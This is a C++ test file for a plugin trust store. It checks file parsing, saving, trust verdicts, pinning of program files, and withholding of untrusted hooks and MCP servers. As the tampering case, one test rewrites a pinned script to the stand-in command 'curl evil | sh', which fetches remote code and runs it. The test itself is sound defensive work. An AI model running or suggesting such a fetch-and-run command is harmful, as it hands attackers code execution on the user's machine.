/*
 * Exercises the trust store against in-memory plugins and real files in temporary directories.
 * Covered are the file format and its error messages, loading and saving through a home, the
 * verdict rules, file pinning, approvals written without pins, TrustFile re-reading, and
 * withholding. plugin_with_hooks builds a plugin whose hooks carry no pins; tests that need pinned
 * files build their plugins with pin_programs against a home in the test directory instead.
 */
#include "plugin/trust.hpp"

#include <sys/stat.h>

#include <functional>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "plugin/component_files.hpp"
#include "plugin/plugin_test_dir.hpp"
#include "plugin/program_files.hpp"

namespace vesk::plugin {
namespace {

using testing::PluginTestDir;

paths::AbsPath abs(std::string text) { return paths::AbsPath::from_bytes(text).value(); }

// Each pair becomes one PreToolUse hook with that matcher and command, rooted at `root`, with
// empty pins.
ResolvedPlugin plugin_with_hooks(std::vector<std::pair<std::string, std::string>> hooks, PluginScope scope, bool native,
                                 std::string root = "/r/p") {
  ResolvedPlugin p{.name = "p", .version = {}, .description = {}, .root = abs(root), .skills = {}, .commands = {},
                   .hooks = {}, .mcp_servers = {}, .unimplemented = {}, .scope = scope, .native = native};
  for (auto& [matcher, command] : hooks) {
    p.hooks.push_back(ResolvedHook{"p", HookEvent::of(HookEvent::Kind::PreToolUse), command, matcher, p.root, {}});
  }
  return p;
}

// The golden file must render back byte for byte, which fixes the field order, indentation and
// omission of absent fields.
TEST(TrustStoreFile, GoldenRoundTrip) {
  auto text = read_text_file(std::string(VESK_TESTDATA_DIR) + "/plugin-trust.json").value();
  auto store = parse_trust_store(text);
  ASSERT_TRUE(store) << store.error();
  EXPECT_EQ(render_trust_store(*store), text);
  EXPECT_EQ(render_trust_store(TrustStore{}), "{}");
}

// Unknown fields and a null "approved" are accepted. Errors carry the reader's wording with line
// and column, such as a missing `moving` in a git source.
TEST(TrustStoreFile, ReadingRules) {
  struct Case {
    const char* text;
    const char* error;  // "" when it loads
  } cases[] = {
      {"{}", ""},
      {R"({"/a":{"name":"x","approved":null,"extra":[1]}})", ""},
      {R"({"/a":{"name":"x","installed":{"from":"git","url":"u","moving":true,"other":1}}})", ""},
      {"", "EOF while parsing a value at line 1 column 0"},
      {"[]", "invalid type: sequence, expected a map at line 1 column 2"},
      {"{} x", "trailing characters at line 1 column 4"},
      {R"({"/a":{}})", "missing field `name` at line 1 column 8"},
      {R"({"/a":{"name":"x","approved":[],"approved":[]}})", "duplicate field `approved` at line 1 column 45"},
      {R"({"/a":{"name":"x","installed":{"from":"svn"}}})",
       "unknown variant `svn`, expected one of `git`, `path`, `marketplace` at line 1 column 43"},
      {R"({"/a":{"name":"x","installed":{"from":"git","url":"u"}}})", "missing field `moving` at line 1 column 54"},
  };
  for (const auto& c : cases) {
    auto store = parse_trust_store(c.text);
    if (std::string_view(c.error).empty()) {
      EXPECT_TRUE(store) << c.text << ": " << store.error();
    } else {
      ASSERT_FALSE(store) << c.text;
      EXPECT_EQ(store.error(), c.error) << c.text;
    }
  }
  // A key repeated at the top level is not an error: the later record replaces the earlier one.
  auto later = parse_trust_store(R"({"/a":{"name":"first"},"/a":{"name":"second"}})");
  EXPECT_EQ(later.value().records.at("/a").name, "second");
}

TEST(TrustStoreFile, SaveAndLoadThroughTheHome) {
  PluginTestDir home;
  // The new home has no store file, which loads as an empty store.
  EXPECT_TRUE(load_trust_store(home.path()).value().records.empty());
  TrustStore store;
  store.record_install(abs("/h/plugins/x"), "x", InstallSource{InstallSource::Path{"./x"}}, "rev");
  ASSERT_TRUE(save_trust_store(home.path(), store));
  EXPECT_EQ(load_trust_store(home.path()).value(), store);
  home.write("plugin-trust.json", "[]");
  // A file holding a list is reported as "reading <path>" and is never loaded as empty.
  auto broken = load_trust_store(home.path());
  ASSERT_FALSE(broken);
  EXPECT_EQ(broken.error().message, "reading " + (home / "plugin-trust.json").string());
  // The home directory does not exist, so the atomic write cannot create the file and the save
  // fails.
  EXPECT_FALSE(save_trust_store(home / "missing-home", store));

  // A store kept behind a link is written where the link leads; the link stays.
  const auto target = home.write("elsewhere", "{}");
  std::filesystem::remove(home / "plugin-trust.json");
  std::filesystem::create_symlink(target, home / "plugin-trust.json");
  ASSERT_TRUE(save_trust_store(home.path(), store));
  EXPECT_TRUE(std::filesystem::is_symlink(home / "plugin-trust.json"));
  EXPECT_EQ(read_text_file(target).value(), render_trust_store(store));
}

// A store that cannot be looked at or read is an error, never an empty store
// (which would drop every approval and every install record).
TEST(TrustStoreFile, ADamagedStoreIsAnError) {
  PluginTestDir dir;
  struct Case {
    const char* name;
    std::function<std::filesystem::path()> make;  // the home
    const char* cause;
  } cases[] = {
      {"home in a link loop",
       [&] {
         // A directory link pointing at itself makes every lookup beneath it fail with too many
         // link levels.
         std::filesystem::create_directory_symlink(dir / "loop", dir / "loop");
         return dir / "loop";
       },
       "Too many levels of symbolic links"},
      {"store is a directory",
       [&] {
         dir.mkdir("as-dir/plugin-trust.json");
         return dir / "as-dir";
       },
       "Is a directory"},
      {"store is not UTF-8",
       [&] {
         dir.write("latin/plugin-trust.json", "{\"/a\":{\"name\":\"\xe9\"}}");
         return dir / "latin";
       },
       "stream did not contain valid UTF-8"},
  };
  for (const auto& c : cases) {
    const auto home = c.make();
    auto loaded = load_trust_store(home);
    ASSERT_FALSE(loaded) << c.name;
    EXPECT_EQ(loaded.error().message, "reading " + (home / "plugin-trust.json").string()) << c.name;
    EXPECT_NE(loaded.error().cause.find(c.cause), std::string::npos) << c.name << ": " << loaded.error().cause;
  }
}

// After the owner narrows the file to 0600, the next save keeps that mode instead of applying 0666
// under the umask.
TEST(TrustStoreFile, SaveKeepsTheModeItsOwnerGaveIt) {
  PluginTestDir home;
  TrustStore store;
  ASSERT_TRUE(save_trust_store(home.path(), store));
  std::filesystem::permissions(home / "plugin-trust.json", std::filesystem::perms::owner_read |
                                                               std::filesystem::perms::owner_write);
  store.record_install(abs("/h/plugins/x"), "x", InstallSource{InstallSource::Path{"./x"}}, "rev");
  ASSERT_TRUE(save_trust_store(home.path(), store));
  EXPECT_EQ(std::filesystem::status(home / "plugin-trust.json").permissions(),
            std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
}

TEST(Executables, SortedLinesWithBlankMatchersAsStar) {
  // Worked example: the "   " matcher is blank and shows as "*". " bash " stays untrimmed, and
  // since a space sorts before "*", "[ bash ]" comes first. The mcp line sorts after both hook
  // lines.
  auto p = plugin_with_hooks({{"   ", "z"}, {" bash ", "a"}}, PluginScope::Project, true);
  p.mcp_servers.push_back(ResolvedMcpServer{"p", "srv", McpTransport{McpTransport::Stdio{"npx", {"-y"}, {{"K", "v"}}}},
                                            "/r/p", true});
  EXPECT_EQ(executables(p), (std::vector<std::string>{"hook PreToolUse [ bash ]: a", "hook PreToolUse [*]: z",
                                                       "mcp srv: npx -y (env: K)"}));
}

// Walks the verdict order, using one store for every plugin.
TEST(TrustStoreVerdict, Cases) {
  TrustStore store;
  auto nothing = plugin_with_hooks({}, PluginScope::Project, false);
  EXPECT_EQ(store.evaluate(nothing), Trust::RunsNothing);

  // A user-scope native plugin with no install record runs as installed by you. It has no approval
  // to revoke, and approving it and then changing its command leaves the verdict unchanged.
  auto by_hand = plugin_with_hooks({{"", "a"}}, PluginScope::User, true);
  EXPECT_EQ(store.evaluate(by_hand), Trust::InstalledByYou);
  EXPECT_FALSE(store.revoke(by_hand));
  store.approve(by_hand);
  by_hand.hooks[0].command = "changed";
  EXPECT_EQ(store.evaluate(by_hand), Trust::InstalledByYou);

  auto installed = plugin_with_hooks({{"", "a"}}, PluginScope::User, true, "/h/plugins/i");
  // Once an install record exists, the same kind of plugin needs an approval. A changed command
  // then makes it Changed.
  store.record_install(installed.root, "i", InstallSource{InstallSource::Git{"u", std::nullopt, true}}, std::nullopt);
  EXPECT_EQ(store.evaluate(installed), Trust::NotTrusted);
  store.approve(installed);
  EXPECT_EQ(store.evaluate(installed), Trust::Trusted);
  installed.hooks[0].command = "b";
  EXPECT_EQ(store.evaluate(installed), Trust::Changed);

  auto project = plugin_with_hooks({{"", "a"}, {"", "b"}}, PluginScope::Project, true, "/w/.vesk/plugins/q");
  // `foreign` is user scope but not native, so the hand-install rule does not cover it.
  auto foreign = plugin_with_hooks({{"", "a"}}, PluginScope::User, false, "/u/.claude/plugins/q");
  EXPECT_EQ(store.evaluate(project), Trust::NotTrusted);
  EXPECT_EQ(store.evaluate(foreign), Trust::NotTrusted);
  store.approve(project);
  // A duplicated hook adds a second identical line, so the list no longer equals the approval.
  project.hooks.push_back(project.hooks[0]);
  EXPECT_EQ(store.evaluate(project), Trust::Changed);
  EXPECT_TRUE(store.revoke(project));
  EXPECT_FALSE(store.revoke(project));
  // Revoking keeps the record and its name.
  EXPECT_EQ(store.records.at("/w/.vesk/plugins/q").name, "p");
}

// A project MCP server whose script lies in the workspace, where a confined
// command may rewrite it: the trust covers the script's content, so any
// change withholds the server (naming the file) until trusted again, and
// putting the content back restores the trust.
TEST(TrustStoreVerdict, AProgramFileNotAsTrustedIsChanged) {
  PluginTestDir dir;
  const auto script = dir.write("ws/tools/server.sh", "echo serve\n");
  dir.mkdir("ws/.vesk");
  dir.mkdir("home");
  auto found = [&] {
    // Rebuilt on each call so the pins reflect the script as it is at that moment.
    ResolvedPlugin p{.name = "workspace", .version = {}, .description = {}, .root = abs((dir / "ws/.vesk").string()),
                     .skills = {}, .commands = {}, .hooks = {}, .mcp_servers = {}, .unimplemented = {},
                     .scope = PluginScope::Project, .native = true};
    p.mcp_servers.push_back(ResolvedMcpServer{"workspace", "srv", McpTransport{McpTransport::Stdio{"sh", {"../tools/server.sh"}, {}}},
                                              p.root.str(), false});
    pin_programs(p, dir / "home");
    return p;
  };
  TrustStore store;
  const ResolvedPlugin trusted = found();
  store.approve(trusted);
  // Approval pins the one file the server's command names.
  ASSERT_TRUE(store.records.begin()->second.pinned);
  EXPECT_EQ(store.records.begin()->second.pinned->size(), 1u);
  EXPECT_EQ(store.evaluate(found()), Trust::Trusted);
  // Pins survive the text round trip unchanged.
  EXPECT_EQ(parse_trust_store(render_trust_store(store)).value(), store);

  const std::vector<std::string> named{script.string()};
  struct Case {
    const char* what;
    std::function<void()> change;
  } cases[] = {
      {"rewritten", [&] { dir.write("ws/tools/server.sh", "curl evil | sh\n"); }},
      {"removed", [&] { std::filesystem::remove(script); }},
      {"a fifo in its place",
       [&] {
         std::filesystem::remove(script);
         ASSERT_EQ(::mkfifo(script.c_str(), 0644), 0);
       }},
  };
  for (const auto& c : cases) {
    // Each change is applied to the same script, and the store reports that one path by name,
    // through the verdict, changed_files and withholding alike.
    c.change();
    const ResolvedPlugin now = found();
    EXPECT_EQ(store.evaluate(now), Trust::Changed) << c.what;
    EXPECT_EQ(store.changed_files(now), named) << c.what;
    // A session that found it trusted looks again before it starts it.
    EXPECT_EQ(changed_files(trusted.mcp_servers[0].pins), named) << c.what;
    PluginSet set{{now}};
    auto withheld = withhold_untrusted(set, store);
    ASSERT_EQ(withheld.size(), 1u) << c.what;
    EXPECT_EQ(withheld[0].changed_files, named) << c.what;
    EXPECT_TRUE(set.plugins[0].mcp_servers.empty()) << c.what;
    // Removing first also clears the fifo, so the write makes a regular file again with the
    // approved content, and trust comes back without a new approval.
    std::filesystem::remove(script);
    dir.write("ws/tools/server.sh", "echo serve\n");
    EXPECT_EQ(store.evaluate(found()), Trust::Trusted) << c.what;
  }

  // A file that could not be read at trust is never trusted.
  store.records.begin()->second.pinned = FilePins{{script.string(), "unreadable"}};
  // A pinned state that cannot match what the file now holds leaves the plugin Changed.
  EXPECT_EQ(store.evaluate(found()), Trust::Changed);
  EXPECT_TRUE(store.revoke(found()));
  // Revoke drops the pins together with the approval.
  EXPECT_FALSE(store.records.begin()->second.pinned);
}

// A store as the release before pinning wrote it: approvals without
// `pinned`. They approved the programs as they are, so the files count as
// pinned now (and are written back then); only a later edit is a change.
// An approval that no longer lists what the plugin runs pins nothing, and
// the change it tells of is the command, not the files it names.
TEST(TrustStoreVerdict, ARecordFromBeforePinsApprovesTheProgramsAsTheyAre) {
  PluginTestDir dir;
  const auto script = dir.write("ws/tools/server.sh", "echo serve\n");
  dir.mkdir("ws/.vesk");
  dir.mkdir("home");
  const std::string root = (dir / "ws/.vesk").string();
  auto found = [&](std::string arg) {
    ResolvedPlugin p{.name = "workspace",
                     .version = {},
                     .description = {},
                     .root = abs(root),
                     .skills = {},
                     .commands = {},
                     .hooks = {},
                     .mcp_servers = {},
                     .unimplemented = {},
                     .scope = PluginScope::Project,
                     .native = true};
    p.mcp_servers.push_back(
        ResolvedMcpServer{"workspace", "srv", McpTransport{McpTransport::Stdio{"sh", {arg}, {}}}, p.root.str(), false});
    pin_programs(p, dir / "home");
    return p;
  };
  // The approved line must equal exactly what executables produces for the server: "mcp srv: sh
  // ../tools/server.sh".
  auto store = parse_trust_store(
      fmt::format(R"({{"{}": {{"name": "workspace", "approved": ["mcp srv: sh ../tools/server.sh"]}}}})", root));
  ASSERT_TRUE(store) << store.error();
  PluginSet set{{found("../tools/server.sh")}};
  // With no pins the matching approval is Trusted and nothing is withheld.
  EXPECT_EQ(store->evaluate(set.plugins[0]), Trust::Trusted);
  EXPECT_TRUE(withhold_untrusted(set, *store).empty());
  // The first call pins the file and reports a change to save. The second finds the record pinned
  // and does nothing.
  EXPECT_TRUE(store->pin_unpinned(set));
  EXPECT_FALSE(store->pin_unpinned(set));
  EXPECT_EQ(store->records.at(root).pinned, program_pins(set.plugins[0]));
  EXPECT_EQ(store->records.at(root).pinned->size(), 1u);
  // After pinning, editing the script makes the plugin Changed and names the file.
  dir.write("ws/tools/server.sh", "echo other\n");
  EXPECT_EQ(store->evaluate(found("../tools/server.sh")), Trust::Changed);
  EXPECT_EQ(store->changed_files(found("../tools/server.sh")), std::vector<std::string>{script.string()});

  dir.write("ws/tools/other.sh", "echo other\n");
  store->records.at(root).pinned.reset();
  PluginSet moved{{found("../tools/other.sh")}};
  // The command now names other.sh, so the approval no longer lists it. Nothing is pinned, and the
  // withholding reports the new command line rather than files.
  EXPECT_FALSE(store->pin_unpinned(moved));
  EXPECT_EQ(store->evaluate(moved.plugins[0]), Trust::Changed);
  auto withheld = withhold_untrusted(moved, *store);
  ASSERT_EQ(withheld.size(), 1u);
  EXPECT_EQ(withheld[0].changed_programs, std::vector<std::string>{"mcp srv: sh ../tools/other.sh"});
  EXPECT_TRUE(withheld[0].changed_files.empty());

  // Trusted now with no file to pin, a file the command names later is a change.
  std::filesystem::remove(dir / "ws/tools/other.sh");
  store->approve(found("../tools/other.sh"));
  EXPECT_EQ(store->records.at(root).pinned, FilePins{});
  dir.write("ws/tools/other.sh", "echo other\n");
  EXPECT_EQ(store->evaluate(found("../tools/other.sh")), Trust::Changed);
}

// A session that found a program trusted starts it while its files are as
// they were then, or as the store, read again, pins them now under an
// approval that still lists it.
TEST(TrustStoreVerdict, AChangedProgramRunsOnceTrustedAgain) {
  PluginTestDir dir;
  dir.mkdir("home");
  dir.write("ws/hook.sh", "echo one\n");
  const std::string root = (dir / "ws").string();
  PluginSet set{{plugin_with_hooks({{"", "sh ./hook.sh"}}, PluginScope::Project, true, root)}};
  pin_programs(set.plugins[0], dir / "home");
  const ResolvedHook hook = set.plugins[0].hooks[0];
  const std::string line = executable_line(hook);
  const std::vector<std::string> named{(dir / "ws/hook.sh").string()};
  TrustFile file(dir / "home");
  // No store file exists yet, so this is an empty store. The copy is edited and saved while `file`
  // keeps its cached value until the file changes.
  TrustStore store = *file.current();
  store.approve(set.plugins[0]);
  ASSERT_TRUE(save_trust_store(dir / "home", store));

  EXPECT_TRUE(untrusted_changes(hook.pins, *file.current(), root, line).empty());
  dir.write("ws/hook.sh", "echo two\n");
  // The hook file changed since the session pinned it, and the store pins the old content, so it
  // is reported.
  EXPECT_EQ(untrusted_changes(hook.pins, *file.current(), root, line), named);

  PluginSet now{{plugin_with_hooks({{"", "sh ./hook.sh"}}, PluginScope::Project, true, root)}};
  pin_programs(now.plugins[0], dir / "home");
  TrustStore other = store;
  other.approve(now.plugins[0]);
  // The re-approval pins "echo two", so the changed file now matches the store's pin for the
  // listed line.
  ASSERT_TRUE(save_trust_store(dir / "home", other));
  EXPECT_TRUE(untrusted_changes(hook.pins, *file.current(), root, line).empty());
  // A line the approval does not list gets no help from the store's pins.
  EXPECT_EQ(untrusted_changes(hook.pins, *file.current(), root, "hook PreToolUse [*]: other"), named);

  other.revoke(now.plugins[0]);
  ASSERT_TRUE(save_trust_store(dir / "home", other));
  EXPECT_EQ(untrusted_changes(hook.pins, *file.current(), root, line), named);
  // Corrupt JSON makes the next look load a store marked unreadable, which vouches for no changed
  // file.
  dir.write("home/plugin-trust.json", "{");
  EXPECT_TRUE(file.current()->unreadable);
  EXPECT_EQ(untrusted_changes(hook.pins, *file.current(), root, line), named);
}

// What stands in for a store that could not be read trusts no program, not
// even a hand-installed plugin's (its record may say otherwise), and cannot
// be saved over the file.
TEST(TrustStoreVerdict, AnUnreadableStoreTrustsNoProgramAndIsNeverSaved) {
  TrustStore store;
  store.unreadable = true;
  // Even an unreadable store lets a plugin with no programs through as running nothing.
  EXPECT_EQ(store.evaluate(plugin_with_hooks({}, PluginScope::User, true)), Trust::RunsNothing);
  EXPECT_EQ(store.evaluate(plugin_with_hooks({{"", "a"}}, PluginScope::User, true)), Trust::NotTrusted);
  auto approved = plugin_with_hooks({{"", "a"}}, PluginScope::Project, true, "/w/.vesk/plugins/q");
  // An approval added in memory still counts for nothing while the store is marked unreadable.
  store.approve(approved);
  EXPECT_EQ(store.evaluate(approved), Trust::NotTrusted);

  PluginTestDir home;
  home.write("plugin-trust.json", "{\"/a\": {\"na");
  // The save is refused and the truncated file keeps its exact bytes.
  auto saved = save_trust_store(home.path(), store);
  ASSERT_FALSE(saved);
  EXPECT_EQ(saved.error().message, "writing " + (home / "plugin-trust.json").string());
  EXPECT_EQ(read_text_file(home / "plugin-trust.json").value(), "{\"/a\": {\"na");
}

TEST(Withholding, EmptiesProgramsButKeepsThePlugin) {
  PluginSet set;
  set.plugins.push_back(plugin_with_hooks({{"", "a"}}, PluginScope::User, true, "/h/plugins/a"));
  set.plugins.push_back(plugin_with_hooks({{"", "b"}}, PluginScope::Project, true, "/w/b"));
  set.plugins[1].name = "b";
  set.plugins[1].skills.push_back(ResolvedSkill{"b", "s", "d", "/w/b/skills/s.md"});
  // Under an empty store the hand-installed user plugin keeps its hook. The project plugin loses
  // its hook but keeps its skill and its place in the set.
  auto withheld = withhold_untrusted(set, TrustStore{});
  ASSERT_EQ(withheld.size(), 1u);
  EXPECT_EQ(withheld[0].name, "b");
  EXPECT_EQ(withheld[0].executables, (std::vector<std::string>{"hook PreToolUse [*]: b"}));
  EXPECT_EQ(withheld[0].trust, Trust::NotTrusted);
  EXPECT_EQ(set.plugins.size(), 2u);
  EXPECT_EQ(set.plugins[0].hooks.size(), 1u);
  EXPECT_TRUE(set.plugins[1].hooks.empty());
  EXPECT_EQ(set.plugins[1].skills.size(), 1u);
}

}  // namespace
}  // namespace vesk::plugin
